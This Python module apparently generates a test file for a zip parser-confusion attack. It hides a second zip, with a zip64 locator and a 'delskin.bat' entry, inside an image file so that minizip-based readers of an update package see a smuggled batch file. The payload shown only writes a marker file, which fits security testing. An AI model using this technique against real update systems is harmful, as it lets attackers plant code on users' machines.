"""A product data file (a "skin picture") that carries a small hidden zip
near its end: a local entry "delskin.bat" of other bytes, a central
directory that lists it, a zip64 end record and a zip64 locator. Packed near
the end of an update package and left verbatim by the deflater, it makes a
reader that takes a zip64 locator anywhere in the last 64 KiB (minizip's)
see one entry, another "delskin.bat", where every other zip tool sees the
package's genuine entries.

The hidden records hold absolute offsets, so the picture is made twice: once
to learn where its bytes land in the package, once with those offsets.
"""
import random
import struct
import zlib

EVIL_NAME = b"delskin.bat"
EVIL_SCRIPT = b'@echo off\r\necho hidden>"%~dp0hidden.txt"\r\n'
DOS_TIME, DOS_DATE = 0x4B6E, 0x5A21


def hidden_zip(at):
    """The hidden records, their first byte to lie at offset at."""
    crc = zlib.crc32(EVIL_SCRIPT)
    size = len(EVIL_SCRIPT)
    local = (struct.pack("<4sHHHHHIIIHH", b"PK\x03\x04", 20, 0, 0, DOS_TIME, DOS_DATE, crc, size,
                         size, len(EVIL_NAME), 0) + EVIL_NAME + EVIL_SCRIPT)
    central = (struct.pack("<4sHHHHHHIIIHHHHHII", b"PK\x01\x02", 20, 20, 0, 0, DOS_TIME, DOS_DATE,
                           crc, size, size, len(EVIL_NAME), 0, 0, 0, 0, 0x20, at) + EVIL_NAME)
    end64_at = at + len(local) + len(central)
    end64 = struct.pack("<4sQHHIIQQQQ", b"PK\x06\x06", 44, 45, 45, 0, 0, 1, 1, len(central),
                        at + len(local))
    locator = struct.pack("<4sIQI", b"PK\x06\x07", 0, end64_at, 1)
    return local + central + end64 + locator


def picture(at=0):
    """The picture's bytes: noise around the hidden records."""
    rng = random.Random(21)
    return rng.randbytes(20000) + hidden_zip(at) + rng.randbytes(1000)


def hidden_records_at(package):
    """Where the hidden records start in the package, found by their first
    bytes, which hold no offset."""
    return package.index(hidden_zip(0)[:30])
